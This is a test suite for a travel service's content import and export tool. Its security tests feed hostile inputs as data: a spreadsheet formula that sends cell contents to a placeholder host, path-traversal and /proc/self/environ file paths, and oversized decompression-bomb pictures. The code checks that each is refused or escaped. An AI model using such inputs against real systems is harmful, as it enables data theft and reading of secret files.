// The operator's content import and export, run beside the service on its database.
import { cpSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { fileURLToPath } from 'node:url';
import { parse as parseCsv } from 'csv-parse/sync';
import SQLite from 'better-sqlite3';
import { Kysely, PostgresDialect, SqliteDialect } from 'kysely';
import pg from 'pg';
import sharp from 'sharp';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { openStore } from '../src/db/connect.ts';
import { migrator } from '../src/db/migrations.ts';
import { dateAfterDays } from '../src/lib/time.ts';
import { blackPng, lyingJpeg } from './bombs.ts';
import { admin, freshMobile, freshPgDatabase, type LegName, legs, startService, type TestService } from './helper.ts';

/**
 * Resolved from this module's own location, so the tests do not depend on the directory they are
 * started in.
 */
const EXAMPLE = fileURLToPath(new URL('../content-example', import.meta.url));
/**
 * Fifty rows per page hold everything these tests list on one page; the demo business together
 * with the example has 23 activities.
 */
const page = { pageNo: 1, pageSize: 50, sortOrder: '', sortProp: '' };

/**
 * Folders made by tempDir, removed together once the tests are done, since a test may still use
 * its folder after the helper that made it has returned.
 */
const temps: string[] = [];
function tempDir(): string {
  const dir = mkdtempSync(join(tmpdir(), 'qinghe-content-'));
  temps.push(dir);
  return dir;
}
afterAll(() => temps.forEach((dir) => rmSync(dir, { recursive: true, force: true })));

/** A copy of the example folder, changed by `edit` (file name → new text). */
function exampleCopy(edit: Record<string, (text: string) => string> = {}): string {
  // The keys of edit are paths inside the copy, so pictures/lake.jpg works as well. Files are read
  // as UTF-8 text, which means a picture can be replaced as a whole but not edited. An edit whose
  // search text is missing from the example changes nothing, and the test then sees a successful
  // import.
  const dir = tempDir();
  cpSync(EXAMPLE, dir, { recursive: true });
  for (const [file, change] of Object.entries(edit)) writeFileSync(join(dir, file), change(readFileSync(join(dir, file), 'utf8')));
  return dir;
}

/**
 * Everything a customer can see. Pictures are re-encoded when stored, so they are told apart by
 * where they first appear and compared by format and size.
 */
async function customerView(service: TestService) {
  const home = (await service.call('getIndexNew', { ...page, userPhone: '' })).obj!;
  const shops = (await service.call('getShopAllList')).obj!.shops;
  // Lists keep the order in which the service gives them, and ids stay in, so two views are equal
  // only if rows come in the same order under the same ids.
  const view = {
    home,
    shops,
    shopDetails: await Promise.all(shops.map(async (s) => (await service.call('getShopDtl', { ...page, shopId: s.id })).obj)),
    activities: await Promise.all(home.page.content.map(async (a) => (await service.call('getActivity', { id: a.id })).obj)),
    banners: await Promise.all(home.banners.map(async (b) => (await service.call('getBanner', { id: b.id })).obj)),
    news: (await service.call('getIndustryInfoList', page)).obj!.page,
    company: (await service.call('getCompanyLast')).obj,
  };
  let text = JSON.stringify(view);
  // A picture's address contains the port of its service, so it cannot be compared between two
  // services. The Set keeps the order of first appearance, which gives the same picture the same
  // number on both sides.
  const urls = [...new Set(text.match(/http:\/\/127\.0\.0\.1:\d+\/files\/[0-9a-f]+\.\w+/g) ?? [])];
  for (const [n, url] of urls.entries()) {
    const meta = await sharp(Buffer.from(await (await fetch(url)).arrayBuffer())).metadata();
    // Replacing in the serialised text also reaches addresses inside rich text. The first address,
    // if a 240 by 134 JPEG, becomes picture1:jpeg:240x134 wherever it occurs, so reuse of one
    // picture is compared too.
    text = text.replaceAll(url, `picture${n + 1}:${meta.format}:${meta.width}x${meta.height}`);
  }
  return JSON.parse(text) as typeof view;
}

const CONTENT_TABLES = [
  'shops',
  'staff',
  'activities',
  'activity_pay_ways',
  'banners',
  'industry_infos',
  'companies',
  'company_brands',
  'pay_ways',
  'complaint_types',
  'files',
];

/** Every content row and stored file, to tell whether anything at all was written. */
async function snapshot(service: TestService) {
  const tables: Record<string, unknown> = {};
  // Without an order the database may return the same rows differently each time. Sorting by the
  // first two columns suits tables with and without an id of their own.
  for (const table of CONTENT_TABLES) tables[table] = await service.sql(`SELECT * FROM ${table} ORDER BY 1, 2`);
  return { tables, files: readdirSync(join(service.dataDir, 'files')).sort() };
}

describe.each(legs())('content import and export on %s', (leg) => {
  const services: TestService[] = [];
  // Starts without the demo business unless asked, so that counts in an import's output come from
  // the imported files alone. Each service is noted for afterEach to close.
  const fresh = async (demo = false) => {
    const service = await startService(leg, { demo });
    services.push(service);
    return service;
  };
  afterEach(async () => {
    // splice(0) empties the list as it hands the services over, so the next test does not close
    // them a second time.
    await Promise.all(services.splice(0).map((s) => s.close()));
  });

  it.each([
    ['the example folder', false],
    ['the demo business', true],
  ])('round trip of %s: export, then import into an empty database, gives the same app', async (_name, demo) => {
    const first = await fresh(demo);
    // The example has to be imported first, since that service starts empty; the demo service
    // already has content to export.
    if (!demo) expect(await admin(first, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    const folder = join(tempDir(), 'export');
    expect(await admin(first, 'export', folder)).toMatchObject({ code: 0 });
    expect(readdirSync(folder).sort()).toEqual(['content.json', 'pictures', 'shops.csv', 'staff.csv']);

    // the export imported where it came from finds every row and picture there
    const home = await admin(first, 'import', join(folder, 'content.json'));
    // Matches a count other than zero: "3 added" and "10 updated" are caught, "0 added" is not.
    expect(home.out).not.toMatch(/[1-9]\d* (added|updated)/);
    expect(home.out).toContain('pictures: 0 stored');

    const second = await fresh();
    // the folder itself, as it was exported
    expect(await admin(second, 'import', folder)).toMatchObject({ code: 0 });
    const seen = await customerView(second);
    expect(seen).toEqual(await customerView(first));
    // Two empty views would be equal as well; these checks make sure there was something to
    // compare.
    expect(seen.shops.length).toBeGreaterThan(0);
    expect(seen.activities.every((a) => a!.activity.detail.length > 0)).toBe(true);
  });

  it('the example shows as written: CSV rows, optional coordinates, pictures in rich text, own payment ways', async () => {
    const service = await fresh();
    const result = await admin(service, 'import', join(EXAMPLE, 'content.json'));
    expect(result.out).toContain('shops: 3 added, 0 updated, 0 unchanged');
    expect(result.out).toContain('pictures: 2 stored');
    const view = await customerView(service);
    expect(view.shops.map((s) => [s.name, s.location?.latitude ?? null])).toEqual([
      ['青禾旅游·金顶街店', 39.942611],
      ['青禾旅游·模式口店', 39.939012],
      ['青禾旅游·线上客服', null],
    ]);
    const [yunnan, gubei] = view.activities;
    expect(yunnan!.activity.detail).toMatch(/<img src="picture\d+:jpeg:240x134" alt="洱海"/);
    expect(yunnan!.payWays.map((p) => p.value)).toEqual(['WECHAT', 'ALIPAY', 'IN_SHOP']);
    expect(gubei!.payWays.map((p) => p.value)).toEqual(['WECHAT', 'IN_SHOP']);
    expect(view.shopDetails[0]!.page.content.map((s) => [s.name, s.post])).toEqual([
      ['王思远', 'STORE_MANAGER'],
      ['李雨桐', 'MANAGER'],
    ]);
    expect(view.company!.brands).toHaveLength(1);
    // its dates count from the day of the import
    expect(view.news.content.map((n) => n.createDate)).toEqual([
      `${dateAfterDays(service.clock.now, -2)} 10:30:00`,
      `${dateAfterDays(service.clock.now, -6)} 15:00:00`,
    ]);
    expect(view.activities.map((a) => a!.activity.openDate)).toEqual([
      dateAfterDays(service.clock.now, 30),
      dateAfterDays(service.clock.now, 18),
      '',
    ]);
  });

  it('an activity is bookable up to its start day; after it, booking is refused, and one without a date stays bookable', async () => {
    const service = await fresh(true); // demo mode, for its SMS codes
    expect(await admin(service, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    const customer = await service.login(freshMobile());
    const activities = (await service.call('getIndexNew', { ...page, userPhone: '' })).obj!.page.content;
    // the example's, not the demo's of the same name
    const gubei = activities.find((a) => a.title.startsWith('古北水镇') && a.openDate === dateAfterDays(service.clock.now, 18))!;
    const xiamen = activities.find((a) => a.title.startsWith('厦门'))!;
    const book = (activityId: string) =>
      service.call(
        'savePrebook',
        { activityId, name: '周敏', mobile: '13911112222', idCard: '', address: '北京市海淀区', payWay: 'IN_SHOP' },
        { as: customer },
      );
    // its start day, late in the evening in Beijing
    service.clock.now = Date.parse(`${gubei.openDate}T23:59:00+08:00`);
    expect(await book(gubei.id)).toMatchObject({ code: 1 });
    service.clock.advance(60_000);
    expect(await book(gubei.id)).toEqual({ code: 0, msg: '该活动已开团，无法预约' });
    expect(await book(xiamen.id)).toMatchObject({ code: 1 });
  });

  it('customers of the running service see the content before the import or after it, never half of it', async () => {
    const service = await fresh();
    // Deliberately not awaited: the loop below has to ask for shops while the import is still
    // running.
    const importing = admin(service, 'import', join(EXAMPLE, 'content.json'));
    let done = false;
    void importing.finally(() => (done = true));
    const seen = new Set<number>();
    // Awaiting the call on each round gives the import and the callback that sets done a chance to
    // run; a loop without it would not end.
    while (!done) seen.add((await service.call('getShopAllList')).obj!.shops.length);
    expect((await importing).code).toBe(0);
    // Asked once more after the import has finished, because the loop may end before it has seen
    // the new shops. This makes the check for 3 below dependable.
    seen.add((await service.call('getShopAllList')).obj!.shops.length);
    // The example has three shops, so 1 or 2 would mean that part of the import was visible on its
    // own.
    expect([...seen].every((n) => n === 0 || n === 3)).toBe(true);
    expect(seen.has(3)).toBe(true);
  });

  it('a second import of the same files writes nothing', async () => {
    const service = await fresh();
    expect(await admin(service, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    // The printed counts alone would not prove that nothing was written, so rows and stored file
    // names are compared as well.
    const before = await snapshot(service);
    const again = await admin(service, 'import', join(EXAMPLE, 'content.json'));
    expect(again.out).not.toMatch(/[1-9]\d* (added|updated)/);
    expect(again.out).toContain('pictures: 0 stored');
    expect(await snapshot(service)).toEqual(before);
  });

  it.each([
    [
      'a latitude out of range',
      { 'shops.csv': (t: string) => t.replace('39.939012', '95.5') },
      'shops.csv line 3, latitude: 95.5 is outside -90 to 90',
    ],
    [
      'a manager of an unknown shop',
      { 'staff.csv': (t: string) => t.replace('online-liu,online', 'online-liu,offline') },
      'staff.csv line 5, shop: no shop has the code "offline"',
    ],
    [
      'a phone number with letters',
      { 'staff.csv': (t: string) => t.replace('13910000003', '139-CALL-ME') },
      'staff.csv line 4, mobile: "139-CALL-ME" is not a phone number',
    ],
    [
      'a code used twice',
      { 'shops.csv': (t: string) => t.replace('online,', 'jinding,') },
      'shops.csv line 4, code: "jinding" is used on line 2 already',
    ],
    [
      'a price that is not one',
      { 'content.json': (t: string) => t.replace('"price": "899"', '"price": "cheap"') },
      'content.json line 34, price: "cheap" is not a price',
    ],
    [
      'an unknown payment way',
      { 'content.json': (t: string) => t.replace('["WECHAT", "IN_SHOP"]', '["WECHAT", "CASH"]') },
      'content.json line 36, payWays: "CASH" is not a known payment way',
    ],
    [
      'a misspelt field',
      { 'content.json': (t: string) => t.replace('"openDate": "+18d"', '"opendate": "+18d"') },
      'content.json line 35, opendate: unknown field',
    ],
    [
      'a picture that is not one',
      { 'pictures/lake.jpg': () => '<html>not a picture</html>' },
      'shops.csv line 2, cover: "pictures/lake.jpg" is not a whole JPEG, PNG or WebP picture',
    ],
    [
      'a missing picture',
      { 'content.json': (t: string) => t.replace('"partners": ["pictures/partner.png"]', '"partners": ["pictures/gone.png"]') },
      'content.json line 6, partners: cannot read the picture "pictures/gone.png"',
    ],
    [
      'a missing title',
      { 'content.json': (t: string) => t.replace('"title": "出境游签证办理指南",', '') },
      'content.json line 72, title: is required',
    ],
    [
      'a comma outside quotes',
      { 'staff.csv': (t: string) => t.replace('"熟悉云贵川线路，', '熟悉云贵川线路, ').replace('景区。"', '景区。') },
      'staff.csv line 3: this line has more or fewer cells',
    ],
    [
      'a CSV file it names that is not there',
      { 'content.json': (t: string) => t.replace('"staff": "staff.csv"', '"staff": "managers.csv"') },
      'content.json line 19, staff: cannot read managers.csv (there is no such file)',
    ],
    [
      'a start date with a time of day',
      { 'content.json': (t: string) => t.replace('"openDate": "+18d"', '"openDate": "+18d 09:00"') },
      'content.json line 35, openDate: "+18d 09:00" is not a date such as 2026-05-01 or +30d',
    ],
    [
      'days without a sign',
      { 'content.json': (t: string) => t.replace('"date": "-2d 10:30"', '"date": "2d 10:30"') },
      'content.json line 69, date: "2d 10:30" is not a date such as 2026-05-01, 2026-05-01 09:30 or -3d 09:30',
    ],
    [
      'a section given twice',
      { 'content.json': (t: string) => t.replace('"staff": "staff.csv",', '"staff": "staff.csv",\n  "staff": "staff.csv",') },
      'content.json line 20, staff: this section is given twice (first on line 19)',
    ],
    [
      'broken JSON',
      { 'content.json': (t: string) => t.replace('"code": "cruise",', '"code": "cruise"') },
      'content.json line 58: not well-formed JSON',
    ],
  ])('refuses the whole folder for %s, naming file, line and field; nothing is written', async (_name, edit, problem) => {
    const service = await fresh();
    const empty = await snapshot(service);
    const result = await admin(service, 'import', join(exampleCopy(edit), 'content.json'));
    expect(result.code).toBe(1);
    expect(result.err).toContain(problem);
    expect(result.err).toMatch(/nothing was imported \(\d+ problems?\)$/);
    expect(await snapshot(service)).toEqual(empty);
  });

  it('refuses pictures that claim more than their bytes hold, as an upload does; nothing is written', async () => {
    const service = await fresh();
    const empty = await snapshot(service);
    const dir = exampleCopy();
    writeFileSync(join(dir, 'pictures/lake.jpg'), await lyingJpeg(9999, 9999));
    writeFileSync(join(dir, 'pictures/partner.png'), blackPng(20_000, 20_000, 1));
    const result = await admin(service, 'import', join(dir, 'content.json'));
    expect(result.code).toBe(1);
    expect(result.err).toContain('shops.csv line 2, cover: "pictures/lake.jpg" is not a whole JPEG, PNG or WebP picture');
    expect(result.err).toContain(
      'staff.csv line 2, portrait: the picture "pictures/partner.png" is 20000×20000 pixels; at most 10000 a side and 100 million in all',
    );
    expect(await snapshot(service)).toEqual(empty);
  });

  it("CSV cells that a spreadsheet would run as formulas are exported with a leading ', and imported back exactly", async () => {
    const dir = tempDir();
    writeFileSync(join(dir, 'content.json'), JSON.stringify({ shops: 'shops.csv', staff: 'staff.csv' }));
    writeFileSync(
      join(dir, 'shops.csv'),
      'code,name,address,mobile,intro\n' +
        's1,"=HYPERLINK(""http://x.example/?""&A1,""点我"")",+86 北京,+86 10 6887 1201,-减价\n' +
        `s2,@SUM(A1:A9),"'\t制表开头",,'plain\n`,
    );
    writeFileSync(
      join(dir, 'staff.csv'),
      `code,shop,name,post,wx,intro\ns1-a,s1,王思远,=2*3,-wx_id,"'\r回车开头"\ns1-b,s1,@李雨桐,+顾问,"'@wx","'-减号"\n`,
    );
    const first = await fresh();
    expect(await admin(first, 'import', join(dir, 'content.json'))).toMatchObject({ code: 0 });
    const rows = async (service: TestService) => [
      await service.sql('SELECT code, name, address, mobile, intro FROM shops ORDER BY code'),
      await service.sql('SELECT code, name, post, wx, intro FROM staff ORDER BY code'),
    ];
    const imported = await rows(first);
    expect(imported).toEqual([
      [
        { code: 's1', name: '=HYPERLINK("http://x.example/?"&A1,"点我")', address: '+86 北京', mobile: '+86 10 6887 1201', intro: '-减价' },
        { code: 's2', name: '@SUM(A1:A9)', address: '\t制表开头', mobile: '', intro: "'plain" },
      ],
      [
        { code: 's1-a', name: '王思远', post: '=2*3', wx: '-wx_id', intro: '\r回车开头' },
        { code: 's1-b', name: '@李雨桐', post: '+顾问', wx: '@wx', intro: '-减号' },
      ],
    ]);
    const folder = join(tempDir(), 'export');
    expect(await admin(first, 'export', folder)).toMatchObject({ code: 0 });
    const cells = ['shops.csv', 'staff.csv'].flatMap((file) =>
      (parseCsv(readFileSync(join(folder, file), 'utf8').replace(/^\uFEFF/, '')) as string[][]).slice(1).flat(),
    );
    expect(cells.filter((c) => /^[=+\-@\t\r]/.test(c))).toEqual([]);
    expect(cells.filter((c) => c.startsWith("'")).sort()).toEqual(
      [
        '\'=HYPERLINK("http://x.example/?"&A1,"点我")',
        "'+86 北京",
        "'+86 10 6887 1201",
        "'-减价",
        "'@SUM(A1:A9)",
        "'\t制表开头",
        "'plain",
        "'=2*3",
        "'-wx_id",
        "'\r回车开头",
        "'@李雨桐",
        "'+顾问",
        "'@wx",
        "'-减号",
      ].sort(),
    );
    const second = await fresh();
    expect(await admin(second, 'import', folder)).toMatchObject({ code: 0 });
    expect(await rows(second)).toEqual(imported);
  });

  /** The example in outer/content, beside outer/private/secret.jpg (a customer's upload, say). */
  function confinedCopy(): { dir: string; outer: string } {
    const outer = tempDir();
    const dir = join(outer, 'content');
    cpSync(EXAMPLE, dir, { recursive: true });
    mkdirSync(join(outer, 'private'));
    cpSync(join(EXAMPLE, 'pictures/lake.jpg'), join(outer, 'private/secret.jpg'));
    symlinkSync(join(outer, 'private/secret.jpg'), join(dir, 'pictures/link.jpg'));
    return { dir, outer };
  }
  const edit = (path: string, change: (text: string) => string) => writeFileSync(path, change(readFileSync(path, 'utf8')));

  it.each([
    [
      'a picture up the folder tree',
      (dir: string) => edit(join(dir, 'shops.csv'), (t) => t.replace('pictures/lake.jpg', '../private/secret.jpg')),
      'shops.csv line 2, cover: "../private/secret.jpg" is outside the folder of this file',
    ],
    [
      'a symlink to a picture outside',
      (dir: string) => edit(join(dir, 'shops.csv'), (t) => t.replace('pictures/lake.jpg', 'pictures/link.jpg')),
      'shops.csv line 2, cover: "pictures/link.jpg" is outside the folder of this file',
    ],
    [
      'a picture in rich text up the tree',
      (dir: string) => edit(join(dir, 'content.json'), (t) => t.replaceAll('src=\\"pictures/lake.jpg', 'src=\\"../private/secret.jpg')),
      'content.json line 5, detail: "../private/secret.jpg" is outside the folder of this file',
    ],
    [
      'a picture in a srcset up the tree',
      (dir: string) =>
        edit(join(dir, 'content.json'), (t) =>
          t.replaceAll('src=\\"pictures/lake.jpg\\"', `src='pictures/lake.jpg' srcset=\\"../private/secret.jpg 2x\\"`),
        ),
      'content.json line 5, detail: "../private/secret.jpg" is outside the folder of this file',
    ],
    [
      'an absolute CSV path',
      (dir: string) => edit(join(dir, 'content.json'), (t) => t.replace('"shops.csv"', '"/etc/shells"')),
      'content.json line 18, shops: "/etc/shells" is outside the folder of this file',
    ],
    [
      'a CSV path up to /proc',
      (dir: string) => edit(join(dir, 'content.json'), (t) => t.replace('"staff.csv"', `"${relative(dir, '/proc/self/environ')}"`)),
      'content.json line 19, staff: "../../',
    ],
  ])('refuses %s, naming file, line and field, and reads nothing there; nothing is written', async (_name, change, problem) => {
    const service = await fresh();
    const empty = await snapshot(service);
    const { dir } = confinedCopy();
    change(dir);
    const result = await admin(service, 'import', join(dir, 'content.json'));
    expect(result.code).toBe(1);
    expect(result.err).toContain(problem);
    expect(result.err).not.toMatch(/login shells|PATH=/);
    expect(await snapshot(service)).toEqual(empty);
  });

  it('a picture in rich text written in single quotes, without quotes or in a srcset is stored, shown from the picture base and exported', async () => {
    const service = await fresh();
    const written = exampleCopy({
      'content.json': (t) =>
        t.replace(
          '<img src=\\"pictures/lake.jpg\\" alt=\\"洱海\\"',
          "<img src='pictures/lake.jpg' srcset='pictures/lake.jpg 1x, pictures/lake.jpg 2x' alt=洱海",
        ),
    });
    expect(readFileSync(join(written, 'content.json'), 'utf8')).toContain("<img src='pictures/lake.jpg'");
    expect(await admin(service, 'import', join(written, 'content.json'))).toMatchObject({ code: 0 });
    const view = await customerView(service);
    expect(view.company!.detail).toMatch(/<img src="(picture\d+):jpeg:240x134" srcset="\1:jpeg:240x134 1x, \1:jpeg:240x134 2x" alt=洱海/);

    const folder = join(tempDir(), 'export');
    expect(await admin(service, 'export', folder)).toMatchObject({ code: 0 });
    const exported = JSON.parse(readFileSync(join(folder, 'content.json'), 'utf8')) as { company: { detail: string } };
    expect(exported.company.detail).toMatch(/<img src="(pictures\/[^"]+)" srcset="\1 1x, \1 2x" alt=洱海/);
  });

  it('an edited price and address update in place; an appointment keeps pointing at the same activity, also once it is hidden', async () => {
    const service = await fresh(true);
    expect(await admin(service, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    const customer = await service.login(freshMobile());
    const gubei = (await service.call('getIndexNew', { ...page, userPhone: '' })).obj!.page.content.find((a) =>
      a.title.startsWith('古北水镇'),
    )!;
    const booked = await service.call(
      'savePrebook',
      { activityId: gubei.id, name: '周敏', mobile: '13911112222', idCard: '', address: '北京市海淀区', payWay: 'IN_SHOP' },
      { as: customer },
    );
    expect(booked.code).toBe(1);

    const edited = exampleCopy({
      'content.json': (t) => t.replace('"price": "899"', '"price": "959"'),
      'shops.csv': (t) => t.replace('金顶街三区12号', '金顶街三区16号'),
    });
    const result = await admin(service, 'import', join(edited, 'content.json'));
    expect(result.out).toContain('activities: 0 added, 1 updated, 2 unchanged');
    expect(result.out).toContain('shops: 0 added, 1 updated, 2 unchanged');

    const prebook = (await service.call('getPrebook', { id: booked.obj!.id }, { as: customer })).obj!;
    expect(prebook).toMatchObject({ activityId: gubei.id, activityPrice: '959' });
    expect((await service.call('getActivity', { id: gubei.id })).obj!.activity.price).toBe('959');
    // the demo business has a shop of that name and address too: the imported one moved
    const addresses = (await service.call('getShopAllList'))
      .obj!.shops.filter((s) => s.name === '青禾旅游·金顶街店')
      .map((s) => s.location!.detail);
    expect(addresses.sort()).toEqual(['北京市石景山区金顶街三区12号', '北京市石景山区金顶街三区16号']);

    // pruned away: no longer offered, but the appointment still shows what was booked
    const only = tempDir();
    writeFileSync(
      join(only, 'content.json'),
      JSON.stringify({ activities: [{ code: 'xiamen-3d', title: '厦门鼓浪屿3日游', price: '2280.50' }] }),
    );
    expect((await admin(service, 'import', join(only, 'content.json'), '--prune')).out).toContain(
      'activities: 0 added, 1 updated, 0 unchanged, 22 hidden',
    );
    expect(await service.call('getActivity', { id: gubei.id })).toMatchObject({ code: 404 });
    const home = (await service.call('getIndexNew', { ...page, userPhone: '' })).obj!.page.content;
    expect(home.map((a) => a.title)).toEqual(['厦门鼓浪屿3日游']);
    expect((await service.call('getPrebook', { id: booked.obj!.id }, { as: customer })).obj!).toMatchObject({
      activityId: gubei.id,
      activityTitle: '古北水镇司马台长城2日游',
    });
    const again = { activityId: gubei.id, name: '周敏', mobile: '13911112222', idCard: '', address: '北京市海淀区', payWay: 'IN_SHOP' };
    expect(await service.call('savePrebook', again, { as: customer })).toMatchObject({ code: 404 });
  });

  it('export refuses a folder that holds something, or a file, in plain words', async () => {
    const service = await fresh();
    const full = tempDir();
    writeFileSync(join(full, 'notes.txt'), 'mine');
    const file = join(tempDir(), 'backup');
    writeFileSync(file, 'not a folder');
    for (const [target, words] of [
      [full, 'is not empty'],
      [file, 'is a file'],
    ] as const) {
      const result = await admin(service, 'export', target);
      expect(result.code).toBe(1);
      expect(result.err).toContain(words);
      expect(result.err).not.toMatch(/EEXIST|ENOTDIR/);
    }
    expect(readFileSync(file, 'utf8')).toBe('not a folder');
  });

  it('rows left out are kept, or with --prune hidden from customers (never deleted); importing them again shows them', async () => {
    const service = await fresh();
    expect(await admin(service, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    const names = async () => (await service.call('getShopAllList')).obj!.shops.map((s) => s.name);
    // The id is taken while the shop is still visible; once it is hidden, the list no longer gives
    // it.
    const moshikou = (await service.call('getShopAllList')).obj!.shops[1]!;

    // as a spreadsheet saves it: a byte-order mark and CRLF line ends
    const dir = tempDir();
    // The byte-order mark would become part of the first column name if it were kept, and the code
    // column would not be found. The other columns of the full shops.csv are left out on purpose.
    writeFileSync(join(dir, 'shops-jinding.csv'), '\uFEFFcode,name,mobile\r\njinding,青禾旅游·金顶街店,010-68871201\r\n');
    expect(await admin(service, 'import', join(dir, 'shops-jinding.csv'))).toMatchObject({ code: 0 });
    expect(await names()).toHaveLength(3);

    const pruned = await admin(service, 'import', join(dir, 'shops-jinding.csv'), '--prune');
    // "1 unchanged" shows that absent columns do not clear stored values and that no carriage
    // return got into the phone number. The two shops not in the file are the hidden ones.
    expect(pruned.out).toContain('shops: 0 added, 0 updated, 1 unchanged, 2 hidden');
    expect(await names()).toEqual(['青禾旅游·金顶街店']);
    expect(await service.call('getShopDtl', { ...page, shopId: moshikou.id })).toMatchObject({ code: 404 });
    // Read from the table itself, since customers cannot tell a hidden row from a deleted one.
    expect(await service.sql('SELECT code, hidden FROM shops ORDER BY id')).toEqual([
      { code: 'jinding', hidden: 0 },
      { code: 'moshikou', hidden: 1 },
      { code: 'online', hidden: 1 },
    ]);
    // managers of a hidden shop cannot be referred to any more
    const staffOnly = await admin(service, 'import', join(EXAMPLE, 'staff.csv'));
    expect(staffOnly.err).toContain('staff.csv line 4, shop: no shop has the code "moshikou"');

    // Naming the hidden shops in an import again is enough to show them; no other switch is
    // needed.
    expect(await admin(service, 'import', join(EXAMPLE, 'content.json'))).toMatchObject({ code: 0 });
    expect(await names()).toHaveLength(3);
  });
});

async function oldDatabase(
  leg: LegName,
): Promise<{ db: Kysely<unknown>; target: { dataDir: string; databaseUrl?: string }; drop(): Promise<void> }> {
  const dataDir = tempDir();
  if (leg === 'sqlite') {
    return {
      db: new Kysely({ dialect: new SqliteDialect({ database: new SQLite(join(dataDir, 'qinghe.sqlite')) }) }),
      target: { dataDir },
      drop: async () => {},
    };
  }
  const database = await freshPgDatabase();
  return {
    db: new Kysely({ dialect: new PostgresDialect({ pool: new pg.Pool({ connectionString: database.url }) }) }),
    target: { dataDir, databaseUrl: database.url },
    drop: database.drop,
  };
}

describe.each(legs())('content keys on a database from before them, on %s', (leg) => {
  it('rows written before get keys from their ids, stay visible and can be exported', async () => {
    const old = await oldDatabase(leg);
    try {
      await migrator(old.db, leg).migrateTo('0001_initial');
      await old.db
        .insertInto('shops' as never)
        .values({ name: '老店', address: null, latitude: null, longitude: null, mobile: '', intro: '', sort: 0 } as never)
        .execute();
      await old.db.destroy();

      const store = await openStore(old.target);
      expect(await store.db.selectFrom('shops').select(['code', 'hidden']).execute()).toEqual([{ code: 'shops-1', hidden: 0 }]);
      await store.close();
      const out: string[] = [];
      const { runAdmin } = await import('../src/admin/index.ts');
      const folder = join(tempDir(), 'out');
      expect(await runAdmin(['export', folder], old.target, { out: (l) => out.push(l), err: (l) => out.push(l) })).toBe(0);
      expect(readFileSync(join(folder, 'shops.csv'), 'utf8')).toContain('shops-1,老店');
    } finally {
      await old.drop();
    }
  });
});
